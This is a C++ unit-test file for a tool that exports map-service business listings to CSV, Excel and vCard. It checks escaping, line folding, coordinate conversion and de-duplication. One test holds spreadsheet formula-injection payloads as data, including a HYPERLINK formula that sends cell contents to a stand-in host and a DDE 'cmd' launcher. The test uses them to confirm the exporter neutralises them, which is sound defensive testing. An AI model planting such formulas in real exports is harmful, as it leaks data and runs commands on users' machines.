// Exports read back from the files they wrote: CSV parsed per RFC 4180, the
// .xlsx unzipped and its sheet XML read, the vCard taken apart line by line.
// Records come from a real store file.
#include "export/Exporter.h"
#include "export/RecordPoint.h"
#include "export/VcardWriter.h"
#include "results/RecordIntake.h"
#include "results/RecordStore.h"
#include "results/ResultModel.h"
#include "support/Coordinates.h"
#include "tasks/DBconn.h"
#include "tests/common/TestSupport.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRegularExpression>
#include <QStringDecoder>
#include <gtest/gtest.h>

using namespace vantorel;

namespace {

// Intake settings for the de-duplication test: each of the three overridden switches returns
// false, so the intake runs with those options off.
struct Inputs : IntakeInputs {
    bool noLandline() const override { return false; }
    bool requireContact() const override { return false; }
    bool phoneDedup() const override { return false; }
};

// Each test gets its own temporary directory and store file, so records never carry over from one
// test to the next.
class ExportFixture : public ::testing::Test {
protected:
    // The directory and every file written into it are removed when the fixture is destroyed.
    QTemporaryDir dir;
    QString storePath() const { return dir.filePath("qmr.db"); }
    // Declared after dir, so the store is destroyed first and releases the database file before
    // the directory is removed.
    std::unique_ptr<RecordStore> store;

    // The schema is created through DBconn before RecordStore opens the same path.
    void SetUp() override {
        DBconn(storePath()).initDB();
        store = std::make_unique<RecordStore>(storePath());
    }

    // Every character the writers must escape appears here: a comma, a double quote, a semicolon,
    // a backslash and a newline. There are two mobiles separated by a space, a keyword with a
    // trailing space (exports expect "餐饮"), and degree coordinates in the Gaode order.
    static StoredRecord sample() {
        StoredRecord r;
        r.createTime = "2024-01-02 03:04:05";
        r.title = "老王, \"正宗\"; 面馆\\总店";
        r.mobile = "13812345678 13987654321";
        r.phone = "0571-88886666 (8001) +86";
        r.address = "杭州市西湖区\n文三路1号, 2楼";
        r.url = "http://example.com/p?a=1,b=2";
        r.city = "杭州市";
        r.keyword = "餐饮 ";
        r.dataSource = "高德";
        r.x = "120.15";
        r.y = "30.28";
        return r;
    }
    // A minimal record. The phone "00571-1" keeps its leading zeros only if it is written as text,
    // never as a number.
    static StoredRecord plain(const QString& title) {
        StoredRecord r;
        r.title = title;
        r.phone = "00571-1";
        r.city = "杭州市";
        r.keyword = "餐饮 ";
        return r;
    }
    // If the file cannot be opened, the failure is reported and the result is empty, so the
    // caller's later checks fail instead of crashing.
    QByteArray read(const QString& file) {
        QFile f(file);
        EXPECT_TRUE(f.open(QIODevice::ReadOnly)) << file.toStdString();
        return f.readAll();
    }
};

// RFC 4180 reader, enough to prove the writer's quoting round-trips.
QList<QStringList> parseCsv(const QString& text) {
    QList<QStringList> rows;
    QStringList row;
    QString field;
    bool quoted = false;
    // Single pass over the text with one flag: inside quotes, only a quote is special; outside, a
    // quote, a comma or a CRLF is.
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            // Inside a quoted field, a doubled quote stands for one literal quote, so the writer's
            // escaping of "正宗" is undone here.
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
                field += '"';
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            row << field;
            field.clear();
        } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
            row << field;
            field.clear();
            rows << row;
            row.clear();
            ++i;
        } else {
            field += c;
        }
    }
    // A last record without a trailing CRLF is never appended, so the row counts below also show
    // that the writer ends every row with CRLF.
    return rows;
}

// The ten columns in file order, shared by the CSV and the .xlsx checks.
const QStringList kHeaders = {"编号", "标题名称", "手机",   "座机", "地址",
                              "城市", "关键字",   "数据源", "坐标", "来源网址"};

// Export numbers rows by position ("1", "2"), trims the keyword and joins x and y as "x,y" in the
// coordinate column.
TEST_F(ExportFixture, CsvHasBomHeadersAndQuotedFieldsThatRoundTrip) {
    store->insert(sample());
    store->insert(plain("二号店"));
    const QString file = dir.filePath("out.csv");
    const ExportResult result = exportRecords(ExportFormat::Csv, *store, file);
    ASSERT_TRUE(result.ok()) << result.message.toStdString();
    EXPECT_EQ(result.count, 2);
    const QByteArray bytes = read(file);
    ASSERT_TRUE(bytes.startsWith("\xEF\xBB\xBF"));
    // The three BOM bytes are stripped before decoding, so the header's first cell compares equal
    // to "编号".
    const QList<QStringList> rows = parseCsv(QString::fromUtf8(bytes.mid(3)));
    ASSERT_EQ(rows.size(), 3);
    EXPECT_EQ(rows[0], kHeaders);
    const StoredRecord s = sample();
    EXPECT_EQ(rows[1], (QStringList{"1", s.title, s.mobile, s.phone, s.address, "杭州市", "餐饮", "高德",
                                    "120.15,30.28", s.url}));
    // plain() sets no mobile, address, source or coordinates, so those cells are empty strings,
    // not missing cells.
    EXPECT_EQ(rows[2], (QStringList{"2", "二号店", "", "00571-1", "", "杭州市", "餐饮", "", "", ""}));
}

// Titles and addresses come from third parties and cities from the user: a
// cell a spreadsheet would run as a formula is read back with a leading
// apostrophe, while phones and coordinates written as signed numbers are
// read back as they were.
TEST_F(ExportFixture, CsvNeutralisesFormulaCellsAndLeavesSignedNumbersAlone) {
    // Each text goes into the title, the address and the city at once. "-1-1" has only digits and
    // signs and is left alone, while "-" on its own is neutralised.
    const struct {
        QString text;
        bool neutralised;
    } cases[] = {
        {"=HYPERLINK(\"http://x.test/?\"&A1,\"点\")", true},
        {"+SUM(A1:A9)", true},
        {"-2+3+cmd|' /C calc'!A0", true},
        {"@SUM(1,2)", true},
        {"\t=1+1", true},
        {"-1-1", false},  // digits only: nothing to call or reference
        {"+86 138 0013 8000", false},
        {"-1.5", false},
        {"+86-571-8888 6666", false},
        {"-", true},
        {"王记=面馆", false},
        {"", false},
    };
    // One record per case, inserted in table order; row i + 1 of the file is then checked against
    // case i.
    for (const auto& c : cases) {
        StoredRecord r = plain(c.text);
        r.address = c.text;
        r.city = c.text;
        store->insert(r);
    }
    const QString file = dir.filePath("formulas.csv");
    ASSERT_TRUE(exportRecords(ExportFormat::Csv, *store, file).ok());
    const QList<QStringList> rows = parseCsv(QString::fromUtf8(read(file).mid(3)));
    // A header plus one row per case. An empty text still produces a row.
    ASSERT_EQ(rows.size(), qsizetype(std::size(cases)) + 1);
    for (size_t i = 0; i < std::size(cases); ++i) {
        const QString expected = cases[i].neutralised ? "'" + cases[i].text : cases[i].text;
        const QStringList& row = rows[qsizetype(i) + 1];
        EXPECT_EQ(row.value(1), expected) << cases[i].text.toStdString();  // title
        EXPECT_EQ(row.value(4), expected) << cases[i].text.toStdString();  // address
        EXPECT_EQ(row.value(5), expected) << cases[i].text.toStdString();  // city
    }
}

// The workbook as a spreadsheet program reads it (tests/export/read_xlsx.py):
// rows of cell texts, how many cells of each type, the column widths. Fails
// the test when the reader refuses the file.
struct XlsxContent {
    // Cell texts by row, header first.
    QList<QStringList> rows;
    // JSON object whose keys are the cell types found; the test only checks the key set.
    QJsonObject types;
    // Only the number of width entries is kept.
    int widths = 0;
};

// The reader script's path comes from the build. Waiting up to 120 s covers the 3000-row workbook,
// and a non-zero exit prints the reader's stderr into the failure.
XlsxContent readXlsx(const QString& file) {
    QProcess reader;
    reader.start("python3", {VANTOREL_XLSX_READER, file});
    EXPECT_TRUE(reader.waitForFinished(120000));
    EXPECT_EQ(reader.exitCode(), 0) << reader.readAllStandardError().toStdString();
    // If the output is not valid JSON, the object is empty, so rows stays empty and the callers'
    // size assertions fail.
    const QJsonObject json = QJsonDocument::fromJson(reader.readAllStandardOutput()).object();
    XlsxContent content;
    for (const QJsonValue& row : json.value("rows").toArray()) {
        QStringList cells;
        for (const QJsonValue& cell : row.toArray())
            cells << cell.toString();
        content.rows << cells;
    }
    content.types = json.value("types").toObject();
    content.widths = int(json.value("widths").toArray().size());
    return content;
}

TEST_F(ExportFixture, XlsxKeepsEveryCellAStringWithHeadersAndWidths) {
    store->insert(sample());
    store->insert(plain("二号店"));
    const QString file = dir.filePath("out.xlsx");
    // This overload takes the store's path instead of the open store.
    const ExportResult result = exportRecords(ExportFormat::Xlsx, storePath(), file);
    ASSERT_TRUE(result.ok()) << result.message.toStdString();
    EXPECT_EQ(result.count, 2);
    // A successful export leaves only the final file, with no ".part" file beside it.
    EXPECT_FALSE(QFile::exists(file + ".part"));

    const XlsxContent xlsx = readXlsx(file);
    // Every written cell is a string (inline, in constant-memory mode): no
    // number cells, so "00571" keeps its zeros.
    EXPECT_EQ(xlsx.types.keys(), QStringList{"inlineStr"});
    EXPECT_GT(xlsx.widths, 0);
    ASSERT_EQ(xlsx.rows.size(), 3);
    EXPECT_EQ(xlsx.rows[0], kHeaders);
    const StoredRecord r = sample();
    EXPECT_EQ(xlsx.rows[1].mid(0, 5), (QStringList{"1", r.title, r.mobile, r.phone, r.address}));
    EXPECT_EQ(xlsx.rows[2].value(0), "2");
    EXPECT_EQ(xlsx.rows[2].value(1), "二号店");
    EXPECT_EQ(xlsx.rows[2].value(3), "00571-1");
}

// Many rows in constant-memory mode: every one arrives, in order, with its
// own texts (the row buffer is reused between rows).
TEST_F(ExportFixture, XlsxWritesManyRowsInOrder) {
    // Enough rows that reuse of the row buffer would show as a repeated or stale title.
    constexpr int kRecords = 3000;
    for (int i = 1; i <= kRecords; ++i)
        store->insert(plain(QStringLiteral("店%1").arg(i)));
    const QString file = dir.filePath("many.xlsx");
    ASSERT_TRUE(exportRecords(ExportFormat::Xlsx, storePath(), file).ok());
    const XlsxContent xlsx = readXlsx(file);
    ASSERT_EQ(xlsx.rows.size(), kRecords + 1);
    for (int i = 1; i <= kRecords; ++i) {
        // ASSERT rather than EXPECT, so a shift in order stops at the first bad row instead of
        // reporting thousands.
        ASSERT_EQ(xlsx.rows[i].value(0), QString::number(i));
        ASSERT_EQ(xlsx.rows[i].value(1), QStringLiteral("店%1").arg(i));
    }
}

// The content lines of a vCard file, unfolded, after checking the physical
// lines: CRLF ends, at most 75 octets, each a whole UTF-8 text.
QStringList vcardLines(const QByteArray& bytes) {
    // The file as a whole must end with CRLF.
    EXPECT_TRUE(bytes.endsWith("\r\n"));
    QStringList logical;
    // Splitting on '\n' leaves an empty final piece after the last CRLF, which is skipped.
    for (const QByteArray& physical : bytes.split('\n')) {
        if (physical.isEmpty())
            continue;
        EXPECT_TRUE(physical.endsWith('\r'));
        const QByteArray line = physical.chopped(1);
        // The limit counts octets before decoding. One Chinese character is 3 octets, so 75 octets
        // hold at most 25 of them.
        EXPECT_LE(line.size(), 75);
        // A fresh decoder per physical line reports an error if a fold cut a UTF-8 sequence in
        // two.
        QStringDecoder decoder(QStringDecoder::Utf8);
        const QString text = decoder(line);
        EXPECT_FALSE(decoder.hasError()) << line.toStdString();
        // A leading space marks a continuation: the one space is dropped and the rest is appended
        // to the previous content line.
        if (text.startsWith(' '))
            logical.last() += text.mid(1);
        else
            logical << text;
    }
    return logical;
}

TEST_F(ExportFixture, VcardEscapesFoldsAndCarriesEveryField) {
    store->insert(sample());
    StoredRecord longOne = plain("长地址");
    // 54 characters of 3 octets each is 162 octets, so the LABEL line must fold at least twice.
    longOne.address = QString("浙江省杭州市西湖区").repeated(6);
    longOne.x = "12958000.5"; // projected coordinates: no GEO
    longOne.y = "3503000.2";
    store->insert(longOne);
    const QString file = dir.filePath("out.vcf");
    const ExportResult result = exportRecords(ExportFormat::Vcf, *store, file);
    ASSERT_TRUE(result.ok()) << result.message.toStdString();
    EXPECT_EQ(result.count, 2);
    const QStringList lines = vcardLines(read(file));
    // The Gaode point (GCJ-02, longitude first) in WGS-84, latitude first.
    const GeoPoint wgs = toWgs84(CoordinateSystem::Gcj02, {120.15, 30.28});
    const QString gaodeGeo = degreesText(wgs.lat) + ";" + degreesText(wgs.lng);
    // Comma, semicolon and backslash are escaped with a backslash. The double quote is left as it
    // is.
    const QString title = "老王\\, \"正宗\"\\; 面馆\\\\总店";
    const QString address = "杭州市西湖区\\n文三路1号\\, 2楼";
    // The first card is everything up to and including the first END:VCARD.
    const QStringList first = lines.mid(0, lines.indexOf("END:VCARD") + 1);
    EXPECT_EQ(first, (QStringList{
                         "BEGIN:VCARD",
                         "VERSION:3.0",
                         "FN:" + title,
                         "N:;;;;",
                         "ORG:" + title,
                         "TEL;TYPE=CELL:13812345678",
                         "TEL;TYPE=CELL:13987654321",
                         "TEL;TYPE=WORK:0571-88886666 (8001)",
                         "TEL;TYPE=WORK:+86",
                         "ADR;TYPE=WORK:;;" + address + ";;;;",
                         "LABEL;TYPE=WORK:" + address,
                         "URL:http://example.com/p?a=1,b=2",
                         "GEO:" + gaodeGeo,
                         "NOTE:城市：杭州市\\n关键字：餐饮\\n数据源：高德",
                         "END:VCARD",
                     }));
    const QStringList second = lines.mid(first.size());
    EXPECT_TRUE(second.contains("LABEL;TYPE=WORK:" + longOne.address));
    EXPECT_TRUE(second.contains("TEL;TYPE=WORK:00571-1"));
    // The projected x and y of the second record yield no GEO line.
    EXPECT_FALSE(second.join("|").contains("GEO:"));
    EXPECT_EQ(second.last(), "END:VCARD");
}

// Every service's record gets its GEO in WGS-84, latitude first, whatever
// order and system the service stores (Tencent stores latitude first); the
// services that give no coordinates get none.
TEST_F(ExportFixture, VcardGeoForEveryService) {
    // The Beijing pair from the coordinate reference table. The BD-09 point comes from the
    // library's own forward formula, so every service describes the same place.
    const GeoPoint beijingGcj{116.4074002, 39.9042136};
    const GeoPoint beijingWgs84{116.4011517, 39.9028057};
    const GeoPoint beijingBd = gcj02ToBd09(beijingGcj);
    const auto text = [](double v) { return QString::number(v, 'f', 7); };
    const struct {
        const char* source;
        QString x, y;
        bool geo;
    } cases[] = {
        {"高德", text(beijingGcj.lng), text(beijingGcj.lat), true},
        {"腾讯", text(beijingGcj.lat), text(beijingGcj.lng), true},
        {"百度", text(beijingBd.lng), text(beijingBd.lat), true},
        {"天地图", text(beijingWgs84.lng), text(beijingWgs84.lat), true},
        {"搜狗", "", "", false},
        {"360", "", "", false},
        {"图吧", "", "", false},
        {"百度", "12958000.5", "4825000.2", false}, // projected, not degrees
    };
    for (const auto& c : cases) {
        StoredRecord r = plain(QString("%1店").arg(c.source));
        r.dataSource = c.source;
        r.x = c.x;
        r.y = c.y;
        store->insert(r);
    }
    const QString file = dir.filePath("all.vcf");
    ASSERT_TRUE(exportRecords(ExportFormat::Vcf, *store, file).ok());
    const QStringList lines = vcardLines(read(file));
    QList<QStringList> cards;
    // Lines are grouped into cards, each starting at BEGIN:VCARD. This relies on the file's first
    // line being BEGIN:VCARD.
    for (const QString& line : lines) {
        if (line == "BEGIN:VCARD")
            cards.append(QStringList());
        cards.last() << line;
    }
    ASSERT_EQ(cards.size(), int(std::size(cases)));
    for (int i = 0; i < cards.size(); ++i) {
        const QStringList geo = cards[i].filter(QRegularExpression("^GEO:"));
        ASSERT_EQ(geo.size(), cases[i].geo ? 1 : 0) << cases[i].source << " card " << i;
        if (geo.isEmpty())
            continue;
        // mid(4) drops "GEO:". The value is "lat;lng", so it is swapped back into a GeoPoint
        // below.
        const QStringList latLng = geo[0].mid(4).split(';');
        ASSERT_EQ(latLng.size(), 2);
        const GeoPoint p{latLng[1].toDouble(), latLng[0].toDouble()};
        // The WGS-84 <-> GCJ-02 steps are within 1 m and BD-09 adds 5 cm, so 2 m holds for every
        // source.
        EXPECT_LT(distanceMetres(p, beijingWgs84), 2.0) << cases[i].source << " " << geo[0].toStdString();
    }
}

TEST(VcardFold, BreaksAtSeventyFiveOctetsWithoutSplittingCharacters) {
    struct Case {
        QByteArray line;
        QList<int> sizes; // octets of each physical line, continuation blank included
    };
    // 76 octets become 75 plus " a" (2). With 74 'a' and "中", 74 + 3 > 75, so the character moves
    // whole to " 中" (1 + 3 = 4). 150 octets become 75, then 1 + 74, then 1 + 1.
    const QList<Case> cases = {
        {QByteArray(75, 'a'), {75}},
        {QByteArray(76, 'a'), {75, 2}},
        {QByteArray(74, 'a') + "中", {74, 4}}, // the 3-octet character moves down whole
        {QByteArray(150, 'a'), {75, 75, 2}},
    };
    for (const Case& c : cases) {
        const QByteArray folded = VcardWriter::foldLine(c.line);
        QList<int> sizes;
        QByteArray joined;
        // Each part is a copy, so chop() only drops its trailing '\r'.
        for (QByteArray part : folded.split('\n')) {
            if (part.isEmpty())
                continue;
            part.chop(1);
            sizes << int(part.size());
            // Continuation lines lose their leading blank before rejoining, so joined must equal
            // the input byte for byte.
            joined += sizes.size() > 1 ? part.mid(1) : part;
        }
        EXPECT_EQ(sizes, c.sizes);
        EXPECT_EQ(joined, c.line);
    }
}

TEST_F(ExportFixture, AnEmptyStoreWritesNoFileAndSaysSo) {
    for (ExportFormat format : {ExportFormat::Csv, ExportFormat::Xlsx, ExportFormat::Vcf}) {
        // The same name for every format: any file left behind by one format would fail the next
        // check.
        const QString file = dir.filePath("none");
        const ExportResult result = exportRecords(format, *store, file);
        EXPECT_EQ(result.status, ExportResult::Status::NothingToExport);
        EXPECT_EQ(result.message, "没有可导出的数据");
        EXPECT_FALSE(QFile::exists(file));
    }
}

TEST_F(ExportFixture, AnUnwritablePathFailsWithAReason) {
    store->insert(plain("店"));
    for (ExportFormat format : {ExportFormat::Csv, ExportFormat::Xlsx, ExportFormat::Vcf}) {
        // The parent directories do not exist, so every format must fail when opening its output.
        const ExportResult result = exportRecords(format, *store, dir.filePath("missing/dir/out"));
        EXPECT_EQ(result.status, ExportResult::Status::Failed);
        EXPECT_TRUE(result.message.startsWith("导出失败：")) << result.message.toStdString();
    }
}

// Records that left the grid at its bound are still exported, and still
// count for de-duplication.
TEST_F(ExportFixture, RecordsBeyondTheGridBoundAreExportedAndStillDeduplicated) {
    ResultModel model;
    Inputs inputs;
    RecordIntake intake(model, inputs, store.get());
    intake.setRun({3, false, "百度", {}, {}});
    QStringList statuses;
    QObject::connect(&intake, &RecordIntake::statusText, [&](const QString& t) { statuses << t; });
    // The phone is padded to four digits, e.g. i = 1 gives "13800000001", so every phone is
    // distinct.
    auto add = [&](int i) {
        intake.addRowToTable(QString("店%1").arg(i), QString("1380000%1").arg(i, 4, 10, QChar('0')), "路",
                             "杭州市", "餐饮 ", "", "", "");
    };
    for (int i = 1; i <= 5002; ++i)
        add(i);
    // 5002 rows exceed the grid bound. The grid then holds kMaxGridRows + 1 rows, the most recent
    // ones.
    ASSERT_EQ(model.gridRowCount(), ResultModel::kMaxGridRows + 1) << "the grid keeps the most recent rows";
    // 店1 has left the grid and 店5001 is still in it; both are reported as duplicates, so
    // de-duplication does not depend on the grid.
    add(1);
    add(5001);
    EXPECT_EQ(statuses, (QStringList{"去重：店1", "去重：店5001"}));

    const QString file = dir.filePath("all.csv");
    const ExportResult result = exportRecords(ExportFormat::Csv, *store, file);
    ASSERT_TRUE(result.ok());
    // The duplicates are not stored again, while every earlier record, including those dropped
    // from the grid, is exported.
    EXPECT_EQ(result.count, 5002);
    const QList<QStringList> rows = parseCsv(QString::fromUtf8(read(file).mid(3)));
    ASSERT_EQ(rows.size(), 5003);
    EXPECT_EQ(rows[1].mid(0, 3), (QStringList{"1", "店1", "13800000001"}));
    EXPECT_EQ(rows[5002].mid(0, 2), (QStringList{"5002", "店5002"}));
    // The grid's last row carries the number the export gives the record.
    EXPECT_EQ(model.cell(ResultModel::NumberColumn, ResultModel::kMaxGridRows), "5002");
    // Row 1 holds 店3, so the oldest records were dropped from the front of the grid.
    EXPECT_EQ(model.cell(ResultModel::TitleColumn, 1), "店3");
}

// The option adds WGS-84 columns to CSV and Excel; without it the files keep
// their ten columns.
TEST_F(ExportFixture, Wgs84ColumnsOnlyWhenAskedFor) {
    StoredRecord gaode = plain("高德店");
    gaode.dataSource = "高德";
    gaode.x = "116.4074002"; // a published GCJ-02 point in Beijing
    gaode.y = "39.9042136";
    StoredRecord tencent = gaode;
    tencent.title = "腾讯店";
    tencent.dataSource = "腾讯";
    // The same place with x and y swapped, the latitude-first order Tencent uses.
    tencent.x = gaode.y;
    tencent.y = gaode.x;
    store->insert(gaode);
    store->insert(tencent);
    store->insert(plain("无坐标店"));
    const GeoPoint beijingWgs84{116.4011517, 39.9028057};

    const QString plainFile = dir.filePath("plain.csv");
    ASSERT_TRUE(exportRecords(ExportFormat::Csv, *store, plainFile).ok());
    const QList<QStringList> before = parseCsv(QString::fromUtf8(read(plainFile).mid(3)));
    ASSERT_EQ(before.size(), 4);
    for (const QStringList& row : before)
        EXPECT_EQ(row.size(), kHeaders.size());

    const QString file = dir.filePath("wgs.csv");
    // ExportOptions{true} turns on the two WGS-84 columns.
    ASSERT_TRUE(exportRecords(ExportFormat::Csv, *store, file, ExportOptions{true}).ok());
    const QList<QStringList> rows = parseCsv(QString::fromUtf8(read(file).mid(3)));
    ASSERT_EQ(rows.size(), 4);
    EXPECT_EQ(rows[0], (kHeaders + QStringList{"WGS-84经度", "WGS-84纬度"}));
    for (int i : {1, 2}) {
        // The option only appends columns: the first ten cells are unchanged.
        EXPECT_EQ(rows[i].mid(0, 10), before[i]);
        ASSERT_EQ(rows[i].size(), 12);
        const GeoPoint p{rows[i][10].toDouble(), rows[i][11].toDouble()};
        EXPECT_LT(distanceMetres(p, beijingWgs84), 1.0) << rows[i][10].toStdString() << "," << rows[i][11].toStdString();
        // The longitude is written with six decimals.
        EXPECT_EQ(rows[i][10].section('.', 1).size(), 6);
    }
    // A record without coordinates gets two empty cells, so every row has twelve.
    EXPECT_EQ(rows[3], (before[3] + QStringList{"", ""}));

    const QString xlsx = dir.filePath("wgs.xlsx");
    ASSERT_TRUE(exportRecords(ExportFormat::Xlsx, *store, xlsx, ExportOptions{true}).ok());
    const XlsxContent sheet = readXlsx(xlsx);
    ASSERT_GE(sheet.rows.size(), 2);
    EXPECT_EQ(sheet.rows[0].mid(10), (QStringList{"WGS-84经度", "WGS-84纬度"}));
    // The workbook carries the same longitude text as the CSV.
    EXPECT_EQ(sheet.rows[1].value(10), rows[1][10]);
}

// The suffix is matched without regard to case (".CSV", ".GeoJSON"); ".json" is not taken as
// GeoJSON.
TEST(ExportFormatTest, ChosenBySuffix) {
    ExportFormat f;
    EXPECT_TRUE(exportFormatForFile("a/b.CSV", &f));
    EXPECT_EQ(f, ExportFormat::Csv);
    EXPECT_TRUE(exportFormatForFile("b.xlsx", &f));
    EXPECT_EQ(f, ExportFormat::Xlsx);
    EXPECT_TRUE(exportFormatForFile("b.vcf", &f));
    EXPECT_EQ(f, ExportFormat::Vcf);
    EXPECT_TRUE(exportFormatForFile("b.GeoJSON", &f));
    EXPECT_EQ(f, ExportFormat::GeoJson);
    EXPECT_TRUE(exportFormatForFile("b.kml", &f));
    EXPECT_EQ(f, ExportFormat::Kml);
    EXPECT_FALSE(exportFormatForFile("b.txt", &f));
    EXPECT_FALSE(exportFormatForFile("b.json", &f));
}

} // namespace
